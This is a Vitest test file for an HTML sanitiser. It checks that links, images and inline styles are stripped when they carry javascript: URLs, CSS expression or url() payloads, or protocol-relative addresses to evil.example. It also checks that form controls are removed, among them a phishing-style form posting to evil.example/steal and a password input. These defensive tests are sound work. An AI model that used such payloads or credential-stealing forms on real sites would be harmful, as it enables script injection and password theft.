// @vitest-environment jsdom
// happy-dom's parser lets DOMPurify pass handlers through; sanitising is checked on a real DOM.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '@/utils/sanitize'

/**
 * Null covers both a link whose href was removed and a missing link. Reading the attribute, not
 * the href property, gives the text as kept, without the browser resolving it.
 */
function hrefOf(html: string): string | null {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box.querySelector('a')?.getAttribute('href') ?? null
}

describe('sanitizeHtml', () => {
  // The first three rows would all leave the site: browsers read a backslash like a slash in web
  // addresses and trim leading spaces. A single leading slash, https, a fragment and tel are kept
  // unchanged.
  it.each([
    ['//evil.example/x', null],
    ['/\\evil.example/x', null],
    [' //evil.example/x', null],
    ['javascript:alert(1)', null],
    ['/pages/goods/detail?gid=1', '/pages/goods/detail?gid=1'],
    ['https://lumora.example/a', 'https://lumora.example/a'],
    ['#part', '#part'],
    ['tel:4000000000', 'tel:4000000000'],
  ])('should leave the link %s as %s', (href, kept) => {
    expect(hrefOf(`<a href="${href}">链接</a>`)).toBe(kept)
  })

  it('should not let a picture load from another host by a protocol-relative address', () => {
    // Only the src goes; the empty img element stays.
    expect(sanitizeHtml('<img src="//evil.example/p.png">')).toBe('<img>')
  })

  // A style attribute is kept or dropped as a whole. In the last row the CSS escape \62 stands for
  // the letter b, so the property reads as background, and the harmless color beside it is lost
  // too.
  it.each([
    ['text-align:center;color:#e4393c', true],
    ["background:url('javascript:window.__pwned=6')", false],
    ['background-image: url(//evil.example/p.png)', false],
    ['width:expression(window.__pwned=6)', false],
    ['behavior:url(x.htc)', false],
    ['color:red;\\62 ackground:url(x)', false],
  ])('should keep the inline style %s only when it fetches and runs nothing (%s)', (style, kept) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(`<p style="${style}">说明</p>`)
    expect(box.querySelector('p')!.hasAttribute('style')).toBe(kept)
    // Dropping the style must not take the paragraph's text with it.
    expect(box.textContent).toBe('说明')
  })
})

describe('sanitizeHtml and form controls', () => {
  // A description that draws its own sign-in form could collect a password or send it off.
  it.each([
    ['form', '<form action="https://evil.example/steal" method="post">说明</form>'],
    ['input', '<input name="password" type="password" placeholder="请输入密码">'],
    ['button', '<button formaction="https://evil.example/steal">登录</button>'],
    ['select', '<select name="bank"><option>工商银行</option></select>'],
    ['option', '<select><optgroup label="银行"><option selected>建设银行</option></optgroup></select>'],
    ['optgroup', '<select><optgroup label="银行"><option>农业银行</option></optgroup></select>'],
    ['textarea', '<textarea name="idcard" placeholder="身份证号"></textarea>'],
    ['datalist', '<datalist id="d"><option value="13800000000"></option></datalist>'],
    ['output', '<output name="sum" for="a b">0</output>'],
    ['fieldset', '<fieldset><legend>登录</legend>说明</fieldset>'],
    ['legend', '<fieldset><legend>登录</legend>说明</fieldset>'],
  ])('should drop <%s> when server HTML holds one', (tag, control) => {
    // The paragraph in front shows that the text around a control survives its removal.
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(`<p>说明</p>${control}`)
    expect(box.querySelector('p')!.textContent).toBe('说明')
    expect(box.querySelector(tag)).toBeNull()
    // The wider selector also catches a parent or child left over, such as the select around an
    // option.
    expect(box.querySelector('form, input, button, select, option, optgroup, textarea, datalist, output, fieldset, legend')).toBeNull()
  })
})
